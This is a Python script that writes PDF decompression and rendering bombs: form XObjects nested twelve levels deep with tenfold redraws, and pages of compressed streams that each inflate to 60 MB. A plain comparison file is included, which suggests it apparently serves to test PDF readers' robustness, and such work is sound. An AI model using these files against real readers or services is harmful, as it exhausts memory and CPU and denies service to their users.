#!/usr/bin/env python3
"""Writes small PDF files that expand enormously when read. Usage:
pdf_bombs.py KIND OUT [N]
  forms   form XObjects twelve levels deep, each drawing the next ten times
  spaces  one page of N (default 40) content streams, each inflating to 60 MB
          of spaces
  plain   a two-page document with one form drawn a few times (an ordinary
          file, for comparing with other readers)"""
import sys
import zlib


def write_pdf(path, objects):
    """objects: list of bytes, object i + 1 is objects[i]."""
    out = bytearray(b"%PDF-1.4\n%\xe2\xe3\xcf\xd3\n")
    offsets = []
    for i, body in enumerate(objects):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % (i + 1) + body + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for off in offsets:
        out += b"%010d 00000 n \n" % off
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objects) + 1, xref)
    with open(path, "wb") as f:
        f.write(out)


def stream(dict_body, data):
    return b"<< " + dict_body + b" /Length %d >>\nstream\n" % len(data) + data + b"\nendstream"


FONT = b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica /Encoding /WinAnsiEncoding >>"


def forms(path):
    # 1 catalog, 2 pages, 3 page, 4 font, 5.. forms L0..L12
    levels = 12
    objs = [b"<< /Type /Catalog /Pages 2 0 R >>",
            b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents %d 0 R"
            b" /Resources << /Font << /F1 4 0 R >> /XObject << /X 5 0 R >> >> >>" % (5 + levels + 1),
            FONT]
    for i in range(levels + 1):
        data = b"BT /F1 10 Tf 72 700 Td (Level %d) Tj ET" % i
        res = b"/Resources << /Font << /F1 4 0 R >> >>"
        if i < levels:
            data += b" /X Do" * 10
            res = b"/Resources << /Font << /F1 4 0 R >> /XObject << /X %d 0 R >> >>" % (6 + i)
        objs.append(stream(b"/Type /XObject /Subtype /Form /BBox [0 0 612 792] " + res, data))
    objs.append(stream(b"", b"/X Do"))
    write_pdf(path, objs)


def spaces(path, n):
    blob = zlib.compress(b" " * (60 << 20), 9)
    first = 5
    objs = [b"<< /Type /Catalog /Pages 2 0 R >>",
            b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents [" +
            b" ".join(b"%d 0 R" % (first + k) for k in range(n + 1)) +
            b"] /Resources << /Font << /F1 4 0 R >> >> >>",
            FONT]
    objs.append(stream(b"", b"BT /F1 12 Tf 72 700 Td (Spaces follow) Tj ET"))
    for _ in range(n):
        objs.append(stream(b"/Filter /FlateDecode", blob))
    write_pdf(path, objs)


def plain(path):
    objs = [b"<< /Type /Catalog /Pages 2 0 R >>",
            b"<< /Type /Pages /Kids [3 0 R 4 0 R] /Count 2 >>",
            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 6 0 R"
            b" /Resources << /Font << /F1 5 0 R >> /XObject << /H 8 0 R >> >> >>",
            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 7 0 R"
            b" /Resources << /Font << /F1 5 0 R >> >> >>",
            FONT,
            stream(b"/Filter /FlateDecode", zlib.compress(
                b"q 1 0 0 1 0 700 cm /H Do Q q 1 0 0 1 0 600 cm /H Do Q q 1 0 0 1 0 500 cm /H Do Q")),
            stream(b"", b"BT /F1 12 Tf 72 700 Td (Second page text) Tj ET"),
            stream(b"/Type /XObject /Subtype /Form /BBox [0 0 612 100] /Resources << /Font << /F1 5 0 R >> >>",
                   b"BT /F1 12 Tf 72 20 Td (Drawn by a form) Tj ET")]
    write_pdf(path, objs)


if __name__ == "__main__":
    kind, out = sys.argv[1], sys.argv[2]
    if kind == "forms":
        forms(out)
    elif kind == "spaces":
        spaces(out, int(sys.argv[3]) if len(sys.argv) > 3 else 40)
    elif kind == "plain":
        plain(out)
    else:
        sys.exit("unknown kind " + kind)
